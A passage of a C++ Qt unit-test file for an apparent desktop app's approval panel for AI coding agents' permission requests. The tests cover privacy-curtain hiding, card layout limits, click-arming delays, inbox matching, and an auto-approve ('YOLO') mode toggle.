    const PendingApproval a = permission('a');
    const PendingApproval b = flagged('b');
    center->setLocal({a, b});
    curtainUp();
    auto* actions = add(new ApprovalInlineActions(b, *center, *store, false));
    EXPECT_FALSE(actions->showDetailsQuestion());
    center->askToShowDetails(b);
    settle();
    ASSERT_TRUE(actions->showDetailsQuestion());
    EXPECT_EQ(actions->showDetailsQuestion()->question()->text(),
              u"Show this command to everyone who might see your screen?"_s);
    render(root, 1, u"reveal-question"_s);
    render(root, 2, u"reveal-question"_s);
    actions->showDetailsQuestion()->cancelButton()->click();
    settle();
    EXPECT_FALSE(actions->showDetailsQuestion());
    // Cancel closes the question and leaves the request hidden, which is checked against the
    // curtain of the context because disclosure depends on both the request and the curtain.
    EXPECT_EQ(center->reveal().disclosure(b.id, context.environment().curtain), ApprovalDisclosure::hidden);
    // Show Details for a request whose question is not open reveals nothing.
    center->askToShowDetails(a);
    // The open question is about `a`, so a reveal for `b` is ignored. This keeps a confirmation
    // given for one request from uncovering another one.
    center->showDetails(b, *store);
    EXPECT_EQ(center->reveal().disclosure(b.id, context.environment().curtain), ApprovalDisclosure::hidden);
    center->askToShowDetails(b);
    settle();
    actions->showDetailsQuestion()->showButton()->click();
    EXPECT_EQ(center->reveal().disclosure(b.id, context.environment().curtain), ApprovalDisclosure::open);

    // Under a forced look the question shows by the look alone and both buttons are inert.
    center->cancelShowDetails();
    force(ApprovalVisualState{false, std::nullopt, std::nullopt, true});
    auto* forced = add(new ApprovalInlineActions(a, *center, *store, false));
    ASSERT_TRUE(forced->showDetailsQuestion());
    // A copy of the whole reveal state, compared after both clicks. It catches a change to any
    // part of it, not just to this request's disclosure.
    const ApprovalReveal before = center->reveal();
    forced->showDetailsQuestion()->cancelButton()->click();
    forced->showDetailsQuestion()->showButton()->click();
    EXPECT_EQ(center->reveal(), before);
}


// ---- the island card ------------------------------------------------------------------

TEST_F(AnswerViews, TheIslandCardAllowsOnlyWhatItCanShowWhole) {
    const PendingApproval request = permission('a');
    center->setLocal({request});
    double width = 736;
    auto* card = add(new ApprovalCard(request, *center, *store));
    // Replaces the text measuring with a fixed number, so the outcome does not depend on the fonts
    // of the machine. A summary of 736 fits and one of 737 does not: the limit itself still counts
    // as fitting.
    card->setMeasure([&](const QString&, const QFont&) { return width; });
    EXPECT_TRUE(card->allowsHere());
    EXPECT_FALSE(card->reviewButton());
    auto* actions = qobject_cast<ApprovalPermissionActions*>(card->actions());
    ASSERT_TRUE(actions);
    EXPECT_TRUE(actions->allowButton());
    width = 737;
    // The earlier lambda already returns 737, as it reads `width` by reference. The measure is set
    // again so the card learns of the change and rebuilds its actions, which is why they are
    // fetched anew below.
    card->setMeasure([&](const QString&, const QFont&) { return width; });
    settle();
    EXPECT_FALSE(card->allowsHere());
    ASSERT_TRUE(card->reviewButton());
    EXPECT_EQ(card->reviewButton()->text(), u"Review…"_s);
    actions = qobject_cast<ApprovalPermissionActions*>(card->actions());
    EXPECT_FALSE(actions->allowButton());
    EXPECT_EQ(menuTitles(*actions), QStringList{u"Answer in Terminal"_s});
}

TEST_F(AnswerViews, TheIslandCardOffersShortQuestionsAsButtons) {
    // Builds a fresh card for each request and tells whether it offers the choices as buttons.
    // Every label measures 40, so four options need 4 × (40 + 24) + 3 × 6 = 274, far below 736,
    // and width can't be the reason for a refusal in these cases.
    const auto fits = [&](PendingApproval request, bool curtain = false) {
        context.setCurtain(curtain ? Curtain(CurtainLevel::details, {}, std::nullopt) : Curtain());
        auto* card = add(new ApprovalCard(request, *center, *store));
        card->setMeasure([](const QString&, const QFont&) { return 40.0; });
        const bool offered = card->offersCompactChoices() && qobject_cast<ApprovalQuestionActions*>(card->actions()) &&
                             !card->answerButton();
        // Checked for every request passed in: a card has either the choices or an Answer button,
        // not both and not neither.
        EXPECT_EQ(!offered, card->answerButton() != nullptr);
        delete card;
        return offered;
    };
    EXPECT_TRUE(fits(questionRequest('e', {singleQuestion(u"Four?"_s, 4)})));
    EXPECT_FALSE(fits(questionRequest('e', {singleQuestion(u"Five?"_s, 5)})));
    ApprovalQuestion described = singleQuestion(u"Described?"_s, 2);
    described.options[1].description = u"why"_s;
    EXPECT_FALSE(fits(questionRequest('e', {described})));
    // An empty description counts as none, so the same question that was refused a moment ago is
    // offered again.
    described.options[1].description = QString();
    EXPECT_TRUE(fits(questionRequest('e', {described})));
    ApprovalQuestion many = singleQuestion(u"Many?"_s, 2);
    many.multiSelect = true;
    EXPECT_FALSE(fits(questionRequest('e', {many})));
    EXPECT_FALSE(fits(questionRequest('e', {singleQuestion(u"A?"_s, 2), singleQuestion(u"B?"_s, 2)})));
    EXPECT_FALSE(fits(questionRequest('e', {singleQuestion(u"Four?"_s, 4)}), true));

    // Widths plus 24 each and 6 per gap: exactly 736 still fits.
    context.setCurtain(Curtain());
    auto* card = add(new ApprovalCard(questionRequest('e', {singleQuestion(u"Four?"_s, 4)}), *center, *store));
    double label = 155.5;  // 4 × (155.5 + 24) + 3 × 6 = 736
    card->setMeasure([&](const QString& text, const QFont&) { return text.startsWith(u"Option"_s) ? label : 10.0; });
    EXPECT_TRUE(card->offersCompactChoices());
    // Just over the limit: 4 × (155.75 + 24) + 3 × 6 = 737. The lambda reads `label` by reference
    // and offersCompactChoices() measures when asked, so no settle() is needed in between.
    label = 155.75;
    EXPECT_FALSE(card->offersCompactChoices());
}

TEST_F(AnswerViews, TheIslandCardCountsWaitsHandsOffAndHonoursTheCurtain) {
    const PendingApproval first = permission('a');
    center->setLocal({first, permission('b')});
    // Built without a request, this card follows the center: it shows the first waiting request
    // and changes as setLocal replaces the list. The cards of the other island tests are tied to
    // the request they were given.
    auto* card = add(new ApprovalCard(*center, *store));
    card->setFixedSize(560, 100);
    settle();
    ASSERT_TRUE(card->approval());
    EXPECT_EQ(card->approval()->id, first.id);
    EXPECT_EQ(card->positionText(), u"1 of 2"_s);
    EXPECT_EQ(card->titleText(), u"Bash"_s);
    EXPECT_EQ(card->contextText(), u"Claude · billing · This computer"_s);
    render(*card, 1, u"island-card"_s);
    const QImage two = render(*card, 2, u"island-card"_s);
    EXPECT_EQ(two.size(), QSize(1120, 200));

    curtainUp();
    settle();
    // The curtained title names the agent and the kind of request only. Tool, project, machine and
    // summary are all gone, since each could tell an onlooker something.
    EXPECT_EQ(card->titleText(), u"Claude Code wants to run a command"_s);
    EXPECT_TRUE(card->contextText().isEmpty());
    EXPECT_TRUE(card->curtainBar());
    EXPECT_FALSE(card->summary());
    render(*card, 2, u"island-card-curtain"_s);

    PendingApproval::Parts notify = permissionParts('n');
    notify.notifyOnly = true;
    notify.agent = u"codex"_s;
    context.setCurtain(Curtain());
    auto* elsewhere = add(new ApprovalCard(PendingApproval(notify), *center, *store));
    EXPECT_EQ(elsewhere->answerElsewhere()->text(), u"Answer in Codex"_s);
    EXPECT_FALSE(elsewhere->actions());

    // With a single request there is nothing to count, so the position text is empty instead of "1
    // of 1". With no request left, approval() is null, and callers must check it before use.
    center->setLocal({first});
    settle();
    EXPECT_TRUE(card->positionText().isEmpty());
    center->setLocal({});
    settle();
    EXPECT_FALSE(card->approval());
}

// ---- request cards, arming and the section ---------------------------------------------

TEST_F(AnswerViews, ArmingWaitsForItsGuardAndMovesWithTheTap) {
    const PendingApproval first = permission('a');
    const PendingApproval second = questionRequest('e', {singleQuestion(u"Q?"_s)});
    center->setLocal({first, second});
    store->setExpanded(true);
    store->selectModule(QuillmoorModuleID::inbox);
    auto* one = add(new ApprovalRequestCard(first, *center, *store, kNow));
    auto* two = add(new ApprovalRequestCard(second, *center, *store, kNow));
    // Starts the arming wait at the current clock, 100. The guard keeps a click meant for whatever
    // was there before from arming a card that has just appeared.
    center->cardsShown(*store);
    EXPECT_EQ(one->titleText(), u"Allow Bash?"_s);
    EXPECT_EQ(two->titleText(), u"Claude asks"_s);
    EXPECT_TRUE(one->spokenValue().isEmpty());

    clock += 0.1;
    QMouseEvent press(QEvent::MouseButtonPress, QPointF(20, 20), one->mapToGlobal(QPointF(20, 20)), Qt::LeftButton,
                      Qt::LeftButton, Qt::NoModifier);
    QMouseEvent release(QEvent::MouseButtonRelease, QPointF(20, 20), one->mapToGlobal(QPointF(20, 20)),
                        Qt::LeftButton, Qt::NoButton, Qt::NoModifier);
    // Comes 0.1 s after the cards were shown, which is too early to arm. The click is not lost: it
    // is remembered, and the card arms once the wait is over, without a second click.
    QApplication::sendEvent(one, &press);
    QApplication::sendEvent(one, &release);
    settle();
    EXPECT_FALSE(center->armedID());
    EXPECT_FALSE(one->arming()->highlight()->isVisible());
    // The arming wait, not a later event, makes the card answerable once the guard is over.
    clock += 0.31;
    EXPECT_FALSE(center->armedID());
    // Moving the clock alone arms nothing, as the check before this shows; the pending timer must
    // run as well. By now 0.1 + 0.31 = 0.41 s have passed on the clock, which is enough.
    fakeClock.timers->advance(0.31);
    EXPECT_EQ(center->armedID(), first.id);
    settle();
    EXPECT_TRUE(one->arming()->highlight()->isVisible());
    EXPECT_FALSE(one->spokenValue().isEmpty());
    render(root, 1, u"request-cards-armed"_s);
    render(root, 2, u"request-cards-armed"_s);

    // A click on a child still arms the card that holds it.
    QWidget* child = two->findChild<QWidget*>(u"approvalCardTitle"_s);
    ASSERT_TRUE(child);
    // Sends only the release, which shows that the release is what arms a card. The wait is
    // already over, so this takes effect without moving the timers, and the highlight leaves the
    // first card.
    QApplication::sendEvent(child, &release);
    settle();
    EXPECT_EQ(center->armedID(), second.id);
    EXPECT_FALSE(one->arming()->highlight()->isVisible());
    EXPECT_TRUE(two->arming()->highlight()->isVisible());
}

TEST_F(AnswerViews, TheSectionListsThreeUnmatchedRequests) {
    QList<PendingApproval> requests;
    for (char id : {'a', 'b', 'c', 'd', 'e'})
        requests << permission(id);
    PendingApproval::Parts other = permissionParts('f');
    other.sessionId = u"shared"_s;
    other.agent = u"codex"_s;
    requests << PendingApproval(other);
    center->setLocal(requests);
    // Stands for the inbox row that already shows request 'a': the id equals its session id and
    // the agent is the same. Such a request is left out of the section, or it would appear twice.
    InboxItem matched;
    matched.id = u"s-a"_s;
    matched.agent = Agent::claude;
    InboxItem otherAgent;
    // Has the same id as the session of request 'f' but another agent, so 'f' still counts as
    // unmatched. Session ids are compared together with the agent, not alone.
    otherAgent.id = u"shared"_s;
    otherAgent.agent = Agent::claude;
    const Inbox inbox({matched, otherAgent}, {}, {}, {});
    const QList<PendingApproval> unmatched = ApprovalInboxSection::unmatched(*center, *store, inbox, kNow);
    QStringList ids;
    for (const PendingApproval& request : unmatched)
        ids << request.id.left(1);
    EXPECT_EQ(ids, (QStringList{u"b"_s, u"c"_s, u"d"_s, u"e"_s, u"f"_s}));
    auto* section = add(new ApprovalInboxSection(*center, *store));
    section->setInbox(inbox, kNow);
    settle();
    // Five requests are unmatched and the section shows the first three of them, starting with 'b'
    // because 'a' belongs to a row.
    ASSERT_EQ(section->cards().size(), 3);
    EXPECT_EQ(section->cards().first()->approval().id, hexID('b'));
    EXPECT_TRUE(section->isVisible());
    render(root, 1, u"inbox-section"_s);
    render(root, 2, u"inbox-section"_s);

    // Leaves only the request that has its own row, so the section has nothing to list and hides
    // itself.
    center->setLocal({requests.first()});
    settle();
    EXPECT_TRUE(section->cards().isEmpty());
    EXPECT_FALSE(section->isVisible());

    auto* row = new QLabel(u"row"_s);
    // Wraps a row and adds a request block under it when the center holds a request for that item.
    // The item `otherAgent` has none, so its wrapper further down contains no block.
    QWidget* withBlock = add(approvalActions(row, matched, *center, *store, kNow));
    auto* block = withBlock->findChild<ApprovalRequestBlock*>();
    ASSERT_TRUE(block);
    EXPECT_TRUE(block->detailView());
    EXPECT_TRUE(block->inlineActions());
    QWidget* bare = add(approvalActions(new QLabel(u"row"_s), otherAgent, *center, *store, kNow));
    EXPECT_FALSE(bare->findChild<ApprovalRequestBlock*>());
}

TEST_F(AnswerViews, TwoViewsOfOneRequestExpandTogether) {
    const PendingApproval edit = ApprovalCenter::editFixture(kNow);
    center->setLocal({edit});
    auto* a = add(new ApprovalDetailView(edit, 150));
    auto* b = add(new ApprovalDetailView(edit, 120));
    // Neither view knows the other; they are linked by following the same card state. A click in
    // one records the request's id there, and each view then expands because that id is in
    // detailsShown().
    a->followCardState(center->cards());
    b->followCardState(center->cards());
    auto* diffA = qobject_cast<ApprovalDiffView*>(a->content());
    auto* diffB = qobject_cast<ApprovalDiffView*>(b->content());
    ASSERT_TRUE(diffA && diffB);
    ASSERT_TRUE(diffA->button());
    diffA->button()->click();
    settle();
    EXPECT_TRUE(diffA->isExpanded());
    EXPECT_TRUE(diffB->isExpanded());
    EXPECT_TRUE(center->cards().detailsShown().contains(edit.id));
}

TEST_F(AnswerViews, TheRequestCardHidesTheReasonUnderTheCurtain) {
    PendingApproval::Parts parts = permissionParts('a');
    parts.reason = u"Runs the tests"_s;
    const PendingApproval request(parts);
    center->setLocal({request});
    auto* card = add(new ApprovalRequestCard(request, *center, *store, kNow));
    ASSERT_TRUE(card->reasonLabel());
    EXPECT_EQ(card->reasonLabel()->text(), u"“Runs the tests”"_s);
    EXPECT_TRUE(card->reasonLabel()->isVisible());
    curtainUp();
    settle();
    // The label still exists under the curtain and is only hidden, so visibility is what has to be
    // checked here, not the pointer.
    EXPECT_FALSE(card->reasonLabel()->isVisible());
    EXPECT_EQ(card->titleText(), u"Claude Code wants to run a command"_s);
    force();
    context.setCurtain(Curtain());
    settle();
    EXPECT_EQ(card->contextText(), u"Claude · billing · This computer"_s);
    // The title is computed by a static function, so a plan's wording can be checked without
    // building a card.
    EXPECT_EQ(ApprovalRequestCard::title(plan('c'), false), u"Review Claude’s plan"_s);
}

// ---- automatic answers -----------------------------------------------------------------

TEST_F(AnswerViews, TheYoloListShowsTheEightNewestAndOnlyToolsUnderACurtain) {
    QList<AutoApprovalLog::Entry> entries;
    // Nine entries, each a minute older than the one before, so the last falls off a list of
    // eight. Entry 0 is the one answered question, and entry 1 has a summary equal to its tool
    // name.
    for (int i = 0; i < 9; ++i) {
        AutoApprovalLog::Entry entry;
        entry.id = hexID(char('a' + i));
        entry.at = kNow - i * 60;
        entry.toolName = i == 0 ? u"AskUserQuestion"_s : u"Bash"_s;
        entry.summary = i == 1 ? u"Bash"_s : u"npm test %1"_s.arg(i);
        entry.answered = i == 0;
        entries << entry;
    }
    auto* list = add(new AutoApprovedList(entries));
    ASSERT_EQ(list->lines().size(), 8);
    EXPECT_EQ(list->lines().at(0), u"Answered AskUserQuestion · npm test 0"_s);
    // A summary that only repeats the tool name is dropped, or the line would read "Bash · Bash".
    EXPECT_EQ(list->lines().at(1), u"Bash"_s);
    EXPECT_EQ(list->lines().at(2), u"Bash · npm test 2"_s);
    render(root, 1, u"yolo-list"_s);
    render(root, 2, u"yolo-list"_s);
    curtainUp();
    settle();
    // Lowering the list to tool names keeps the word "Answered", which says what happened without
    // showing the text of the question.
    EXPECT_EQ(list->lines().at(0), u"Answered AskUserQuestion"_s);
    EXPECT_EQ(list->lines().at(2), u"Bash"_s);
    // With no entries the list stays invisible even though its parent is shown.
    auto* empty = add(new AutoApprovedList({}));
    EXPECT_FALSE(empty->isVisible());
}

TEST_F(AnswerViews, TheBannerTurnsAutomaticAnswersOff) {
    auto* banner = add(new YOLOBanner(*center, *store));
    auto* toggle = add(new YOLOModeToggle(*center, *store));
    EXPECT_FALSE(banner->isVisible());
    // The banner and the switch are not connected to each other; both follow the center's mode.
    // That is why turning it on here shows the banner, and turning it off from the banner unchecks
    // the switch.
    toggle->control()->click();
    settle();
    EXPECT_TRUE(center->yolo());
    EXPECT_TRUE(banner->isVisible());
    EXPECT_EQ(banner->findChild<QLabel*>(u"yoloBannerTitle"_s)->text(), u"YOLO mode is on"_s);
    render(root, 1, u"yolo-views"_s);
    render(root, 2, u"yolo-views"_s);
    banner->turnOffButton()->click();
    settle();
    EXPECT_FALSE(center->yolo());
    EXPECT_FALSE(banner->isVisible());
    EXPECT_FALSE(toggle->control()->isChecked());
}

// The switch stores the mode and answers a waiting eligible request through an intact hook.
TEST(YOLOToggle, StoresTheModeAndAnswersAWaitingRequest) {
    // Must exist before the home path is asked for on the next line, so the folders and the hook
    // script end up in the temporary home.
    testing::TempHome home;
    const QString quillmoor = paths::quillmoorHome();
    // Parents come before their children. Each folder is then made accessible to the owner alone,
    // since mkpath leaves the mode to the process's umask.
    for (const QString& folder : QStringList{quillmoor, quillmoor + u"/bin"_s, quillmoor + u"/approvals"_s,
                                  quillmoor + u"/approvals/pending"_s, quillmoor + u"/approvals/decisions"_s}) {
        QDir().mkpath(folder);
        ::chmod(QFile::encodeName(folder).constData(), 0700);
    }
    // The same bytes are written as the installed script and handed out as the app's own copy
    // below. The integrity check can therefore find the hook intact; a difference in the contents
    // would make it fail.
    const QByteArray hook = "#!/usr/bin/env python3\n# hook\n";
    {
        // The inner scope closes the file, which writes out its buffer, before the mode is changed
        // and before the center reads the script.
        QFile file(ApprovalHookContract::installedScript(quillmoor));
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(hook);
    }
    ::chmod(QFile::encodeName(ApprovalHookContract::installedScript(quillmoor)).constData(), 0700);
    ApprovalCenter::Environment environment;
    environment.now = [] { return kNow; };
    environment.clock = [] { return 100.0; };
    environment.announce = [](const QString&, int) {};
    environment.timers = std::make_shared<FakeTimers>();  // no heartbeat unless the test moves it
    environment.resource = [hook](QStringView name) -> std::optional<QByteArray> {
        if (name == u"quillmoor_approval_hook")
            return hook;
        return std::nullopt;
    };
    // Uses a named preference store, unlike the fixture's in-memory one. A second Preferences
    // object with the same name reads the mode back later, which proves it was stored and not just
    // kept by the center.
    ApprovalCenter center(Preferences(u"test.yolo"_s), environment);
    testing::FakeClock clock;
    clock.now = kNow;
    QuillmoorStore store(false, clock.environment());
    center.start(store);
    // The integrity check started by start() finishes later, so real time passes here, up to 60
    // seconds. It must be done before the switch is used, as automatic answers depend on an intact
    // hook.
    ASSERT_TRUE(QTest::qWaitFor([&] { return center.hookIntegrity() == HookIntegrity::State::intact; }, 60'000));
    center.diagnosticDecisions = QList<ApprovalDecision>{};
    center.setLocal({permission('a')});
    YOLOModeToggle toggle(center, store);
    // The switch is not shown and no events are processed afterwards, so storing the mode and
    // answering the waiting request both happen within this click.
    toggle.control()->click();
    EXPECT_TRUE(center.yolo());
    EXPECT_EQ(Preferences(u"test.yolo"_s).value(u"yoloMode"_s), QVariant(true));
    ASSERT_EQ(center.diagnosticDecisions->size(), 1);
    EXPECT_EQ(center.diagnosticDecisions->first().choice, Choice::allow);
    // The store is declared after the center and so is destroyed before it. Stopping here ends the
    // center's work while the store it was started with still exists.
    center.stop();
}

}  // namespace
}  // namespace quillmoor

namespace quillmoor {
namespace {

// A press and release on the block's Deny button under the row answers the request:
// the card's arming sees the release first and must not take the button away.
TEST_F(AnswerViews, TheInboxBlockAnswersAMouseClick) {
    const PendingApproval request = permission('a');
    center->setLocal({request});
    InboxItem matched;
    matched.id = u"s-a"_s;
    matched.agent = Agent::claude;
    QWidget* column = add(approvalActions(new QLabel(u"row"_s), matched, *center, *store, kNow));
    settle();
    QAbstractButton* deny = nullptr;
    // Filters by visibility as well as text, since a hidden button with the same label could not
    // take the click.
    for (QAbstractButton* button : column->findChildren<QAbstractButton*>())
        if (button->isVisible() && button->text() == u"Deny"_s)
            deny = button;
    ASSERT_TRUE(deny);
    // What lies under the button's centre takes the click.
    const QPoint centre = deny->mapTo(&root, deny->rect().center());
    // childAt returns the innermost visible widget at that point, which may be a child of the
    // button. Anything else would mean that another widget covers Deny and takes the mouse click.
    QWidget* hit = root.childAt(centre);
    EXPECT_TRUE(hit == deny || deny->isAncestorOf(hit)) << (hit ? hit->objectName().toStdString() : "nothing");
    // Shown long enough ago: the click arms the card at once, and arming redraws its actions.
    store->openPanel(QuillmoorModuleID::inbox, false, false);
    center->cardsShown(*store);
    clock += 1;
    // The button takes the click before the card arms: arming first would redraw the
    // actions under the pointer and the click would be lost.
    std::optional<bool> armedAtClick;
    // Clears the value on press, so what is checked at the end was set by the release of this very
    // click. If the button were lost between press and release, the optional would stay empty and
    // the test would stop there.
    QObject::connect(deny, &QAbstractButton::pressed, [&] { armedAtClick.reset(); });
    QObject::connect(deny, &QAbstractButton::released, [&] { armedAtClick = center->armedID().has_value(); });
    QTest::mouseClick(deny, Qt::LeftButton);
    ASSERT_TRUE(armedAtClick.has_value());
    EXPECT_FALSE(*armedAtClick);
    settle();
    // Exactly one decision: the click denies once, and the arming that follows the release adds no
    // answer of its own.
    ASSERT_EQ(decisions().size(), 1);
    EXPECT_EQ(decisions().first().choice, Choice::deny);
    store->collapse();
}

}  // namespace
}  // namespace quillmoor
